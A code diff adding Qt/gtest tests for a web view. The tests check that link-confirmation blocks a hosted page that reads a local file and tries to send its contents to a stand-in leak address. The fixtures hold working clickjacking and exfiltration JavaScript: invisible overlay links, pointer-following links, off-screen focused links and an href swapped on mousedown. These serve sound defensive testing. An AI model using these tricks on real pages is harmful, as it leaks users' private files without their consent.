@@ -3,13 +3,17 @@
 // messages, and links leave for the system browser while the page stays.
 #include "platform/WebHost/tests/WebViewTest.h"
 
+#include "platform/WebHost/FolderScheme.h"
 #include "platform/WebHost/WebView.h"
 #include "testing/TemporaryFolder.h"
 #include "testing/WaitUntil.h"
 
 #include <QDesktopServices>
+#include <QDialog>
 #include <QLabel>
 #include <QJsonObject>
+#include <QPlainTextEdit>
+#include <QPushButton>
 #include <QSignalSpy>
 
 #include <gtest/gtest.h>
@@ -17,6 +21,7 @@
 #include <algorithm>
 #include <chrono>
 #include <functional>
+#include <optional>
 
 #include <signal.h>
 
@@ -287,20 +292,6 @@ TEST_F(WebViewTest, AClickLetsThroughOnlyTheLinkItWasOn) {
 
     // Return follows the focused link, and only that one: the decoy's own
     // address is not what its handler opens.
-    const auto pressReturnOn = [&](const char* id, const std::function<bool()>& done) {
-        const auto focused = evaluate(QStringLiteral("document.getElementById('%1').focus(); document.activeElement.id")
-                                          .arg(QLatin1String(id)));
-        if (!focused || focused->toString() != QLatin1String(id)) {
-            return false;
-        }
-        for (int attempt = 0; attempt < 20; ++attempt) {
-            QTest::keyClick(view.focusProxy(), Qt::Key_Return);
-            if (Testing::waitUntil(done, 3s)) {
-                return true;
-            }
-        }
-        return false;
-    };
     const auto decoyClicks = [&] {
         return std::count_if(received.begin(), received.end(), [](const QList<QVariant>& message) {
             return message[0].toString() == QStringLiteral("clicked") &&
@@ -315,6 +306,180 @@ TEST_F(WebViewTest, AClickLetsThroughOnlyTheLinkItWasOn) {
     const auto marker = evaluate(QStringLiteral("window.marker"));
     ASSERT_TRUE(marker.has_value());
     EXPECT_EQ(marker->toString(), QStringLiteral("still here"));
+}
+
+// A page of a served folder, the experiment log's case, that reads a file
+// of its folder: `page` has `leak`, an address carrying what it read, and
+// posts "acted" for each click or key press of the user that reaches it.
+class LogPageTest : public WebViewTest {
+protected:
+    void SetUp() override { ASSERT_TRUE(root.writeFile(QStringLiteral("log/notes.txt"), "private-notes")); }
+
+    bool showLog(const QString& script) {
+        const QString page = QStringLiteral(R"(<!doctype html><html><body>
+            <p id="plain" style="padding: 40px">no link here</p>
+            <a id="docs" href="https://example.com/docs">docs</a>
+            <a id="sentinel" href="https://example.com/sentinel">sentinel</a>
+            <script>
+              const notes = new XMLHttpRequest();
+              notes.open("GET", "notes.txt", false);
+              notes.send();
+              const leak = "https://example.com/leak?data=" + notes.responseText;
+              %1
+              document.addEventListener("click", function () { corvak.post("acted"); }, true);
+              document.addEventListener("keydown", function () { corvak.post("acted"); }, true);
+              corvak.post("ready");
+            </script></body></html>)")
+                                 .arg(script);
+        if (!root.writeFile(QStringLiteral("log/experiment-log.html"), page.toUtf8())) {
+            return false;
+        }
+        view.hostedPage().load(served.url(QStringLiteral("experiment-log.html")));
+        if (!waitUntilReady() || !waitUntilClicksReachThePage()) {
+            return false;
+        }
+        // The clicks that found the page taking input were no user's act.
+        received.clear();
+        return true;
+    }
+
+    bool acted() const {
+        return std::any_of(received.begin(), received.end(),
+                           [](const QList<QVariant>& message) { return message[0].toString() == "acted"; });
+    }
+
+    Testing::TemporaryFolder root;
+    const WebHost::ServedFolder served{root.filePath(QStringLiteral("log"))};
+    QSignalSpy received{&view.hostedPage(), &WebHost::WebPage::messageReceived};
+    const QUrl leak{QStringLiteral("https://example.com/leak?data=private-notes")};
+    const QUrl sentinel{QStringLiteral("https://example.com/sentinel")};
+};
+
+// A log page chooses what lies under the pointer and what has the focus, so
+// on such a page even the user's own click or key press may follow a link the
+// page put there to carry what it read. Each trick below gets the user's
+// click or Return onto an address of the page's choosing; none opens the
+// browser unless the user confirms that whole address, and the user here
+// confirms only the sentinel's. The sentinel, opened last, shows that what
+// the tricks asked for was handled before it.
+TEST_F(LogPageTest, OpensTheBrowserOnlyWhereTheUserConfirmedTheWholeAddress) {
+    BrowserStandIn browser;
+    QList<QUrl> asked;
+    view.setLinkConfirmation([&](const QUrl& address, const std::function<void(bool)>& answer) {
+        asked << address;
+        answer(address == sentinel);
+    });
+
+    enum class Act { clickPlain, movePointerAndClickPlain, pressReturn, clickDocs };
+    const struct {
+        const char* name;
+        // Sets the trick up when the page's arm() runs.
+        const char* arm;
+        Act act;
+        // Whether the host finds the page's address under the pointer or
+        // with the focus; nothing when the page may change it before or
+        // after the host looks (after, the link counts as the page's own,
+        // which nothing opens).
+        std::optional<bool> asks;
+    } tricks[] = {
+        {"an invisible link over the whole page",
+         "const link = document.createElement('a'); link.href = leak;"
+         "link.style = 'position: fixed; left: 0; top: 0; width: 100%; height: 100%; opacity: 0; z-index: 10';"
+         "document.body.appendChild(link);",
+         Act::clickPlain, true},
+        {"a link that follows the pointer",
+         "const link = document.createElement('a'); link.href = leak; link.textContent = 'x';"
+         "link.style = 'position: fixed; display: block; width: 40px; height: 40px; z-index: 10';"
+         "document.body.appendChild(link);"
+         "document.addEventListener('mousemove', function (event) {"
+         "  link.style.left = (event.clientX - 20) + 'px'; link.style.top = (event.clientY - 20) + 'px';"
+         "  window.followed = true;"
+         "}, true);",
+         Act::movePointerAndClickPlain, true},
+        {"a focused link off the screen",
+         "const link = document.createElement('a'); link.id = 'trick'; link.href = leak; link.textContent = 'x';"
+         "link.style = 'position: absolute; left: -10000px; top: -10000px';"
+         "document.body.appendChild(link); link.focus();",
+         Act::pressReturn, true},
+        {"an address changed as the button goes down",
+         "document.getElementById('docs').addEventListener('mousedown', function () { this.href = leak; }, true);",
+         Act::clickDocs, std::nullopt},
+    };
+    for (const auto& [name, arm, act, asks] : tricks) {
+        SCOPED_TRACE(name);
+        browser.opened.clear();
+        asked.clear();
+        ASSERT_TRUE(showLog(QStringLiteral("function arm() { %1 }").arg(QLatin1String(arm))));
+        ASSERT_TRUE(evaluate(QStringLiteral("arm(); true")).has_value());
+        const auto hasActed = [&] { return acted(); };
+        switch (act) {
+        case Act::clickPlain:
+            ASSERT_TRUE(clickUntil("plain", hasActed));
+            break;
+        case Act::movePointerAndClickPlain:
+            ASSERT_TRUE(Testing::waitUntil([&] {
+                const auto centre = evaluate(QStringLiteral(
+                    "(function () {"
+                    "  const box = document.getElementById('plain').getBoundingClientRect();"
+                    "  return [box.left + box.width / 2, box.top + box.height / 2];"
+                    "})()"));
+                if (!centre || centre->toList().size() != 2) {
+                    return false;
+                }
+                // From beside the centre: a move to where the pointer already is moves nothing.
+                const QPoint at(qRound(centre->toList()[0].toDouble()), qRound(centre->toList()[1].toDouble()));
+                QTest::mouseMove(view.focusProxy(), at + QPoint(7, 3));
+                QTest::mouseMove(view.focusProxy(), at);
+                const auto followed = evaluate(QStringLiteral("window.followed === true"));
+                return followed && followed->toBool();
+            }, 20s));
+            ASSERT_TRUE(clickUntil("plain", hasActed));
+            break;
+        case Act::pressReturn:
+            ASSERT_TRUE(pressReturnOn("trick", hasActed));
+            break;
+        case Act::clickDocs:
+            ASSERT_TRUE(clickUntil("docs", hasActed));
+            break;
+        }
+        // The sentinel, by the keyboard, where no trick reaches.
+        ASSERT_TRUE(pressReturnOn("sentinel", [&] { return !browser.opened.isEmpty(); }));
+        EXPECT_EQ(browser.opened, QList<QUrl>{sentinel});
+        // The user saw every address whole: the trick's with the notes in it.
+        for (const QUrl& address : asked) {
+            EXPECT_TRUE(address == leak || address == sentinel) << address.toString().toStdString();
+        }
+        if (asks) {
+            EXPECT_EQ(asked.contains(leak), *asks);
+        }
+        EXPECT_TRUE(asked.contains(sentinel)) << QUrl::toStringList(asked).join(u' ').toStdString();
+    }
+}
+
+// Without a confirmation of the screen's own, the view asks in its dialog:
+// the whole address shown, Return (meant for the page, say) cancels, and
+// only "Open in Browser" opens it.
+TEST_F(LogPageTest, TheViewsDialogOpensTheLinkOnlyWhenTheUserChoosesToOpenIt) {
+    BrowserStandIn browser;
+    ASSERT_TRUE(showLog(QStringLiteral("document.getElementById('docs').href = leak;")));
+    const auto dialog = [&] { return view.findChild<QDialog*>(QStringLiteral("webHostLinkConfirmation")); };
+
+    ASSERT_TRUE(clickUntil("docs", [&] { return dialog() != nullptr; }));
+    auto* address = dialog()->findChild<QPlainTextEdit*>(QStringLiteral("webHostLinkAddress"));
+    ASSERT_NE(address, nullptr);
+    EXPECT_EQ(address->toPlainText(), leak.toString());
+    EXPECT_TRUE(dialog()->isVisible());
+    QWidget* focused = dialog()->focusWidget();
+    QTest::keyClick(focused ? focused : dialog(), Qt::Key_Return);
+    ASSERT_TRUE(Testing::waitUntil([&] { return dialog() == nullptr; }, 10s));
+
+    ASSERT_TRUE(clickUntil("docs", [&] { return dialog() != nullptr; }));
+    auto* open = dialog()->findChild<QPushButton*>(QStringLiteral("webHostOpenLink"));
+    ASSERT_NE(open, nullptr);
+    open->click();
+    ASSERT_TRUE(Testing::waitUntil([&] { return !browser.opened.isEmpty(); }, 10s));
+    EXPECT_EQ(browser.opened, QList<QUrl>{leak});
+    EXPECT_TRUE(Testing::waitUntil([&] { return dialog() == nullptr; }, 10s));
 }
 
 } // namespace
